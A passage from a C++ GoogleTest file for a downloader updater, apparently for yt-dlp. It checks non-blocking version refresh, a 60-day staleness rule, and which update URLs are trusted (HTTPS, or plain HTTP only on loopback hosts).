    const QFuture<void> refreshed = updater.refreshCurrentVersion();
    // Coming back within 1 s shows the 1.5-second search runs without holding the calling thread.
    EXPECT_LT(clock.elapsed(), 1000) << "the search was waited for";
    awaitVoid(refreshed);
    EXPECT_EQ(updater.currentVersion(), QStringLiteral("2025.10.22"));
}

TEST(DownloaderUpdater, StalenessNeedsADatedVersionOlderThanSixtyDays)
{
    ReleaseService service;
    Sandbox box(service);
    // A fixed moment, so the first case is exactly 60 days back and the second 61.
    const QDateTime now = QDateTime::fromString(QStringLiteral("2025-10-22T12:00:00Z"), Qt::ISODate);
    const struct {
        QByteArray build;
        bool stale;
    } cases[] = {
        {buildAnswering(QStringLiteral("2025.08.23")), false}, // 60 days
        {buildAnswering(QStringLiteral("2025.08.22")), true},  // 61 days
        {buildAnswering(QStringLiteral("2025.08")), false},    // no date
    };
    for (const auto& c : cases) {
        writeExecutable(box.installed(), c.build);
        // A new updater for each case, reading the rewritten installed copy afresh.
        DownloaderUpdater updater(box.settings, box.options);
        EXPECT_FALSE(updater.isStale(now)); // no version known yet
        awaitVoid(updater.refreshCurrentVersion());
        EXPECT_EQ(updater.isStale(now), c.stale) << c.build.toStdString();
    }
}

TEST(DownloaderUpdater, TrustsHttpsAndPlainHttpOnlyOnTheLoopbackHost)
{
    const struct {
        const char* url;
        bool trusted;
    } cases[] = {
        {"https://api.github.com/repos", true},  {"https://objects.example.com/x", true},
        {"http://127.0.0.1:8080/x", true},       {"http://127.1.2.3/x", true},
        {"http://[::1]:9000/x", true},           {"http://localhost/x", true},
        {"http://api.github.com/repos", false},  {"http://10.0.0.1/x", false},
        {"ftp://127.0.0.1/x", false},            {"file:///usr/bin/yt-dlp", false},
        {"https:///nohost", false},              {"not an address", false},
        {"http://127.0.0.1.example.com/x", false},
    };
    for (const auto& c : cases)
        EXPECT_EQ(DownloaderUpdater::isTrustedAddress(QUrl(QString::fromLatin1(c.url))), c.trusted) << c.url;
}

} // namespace
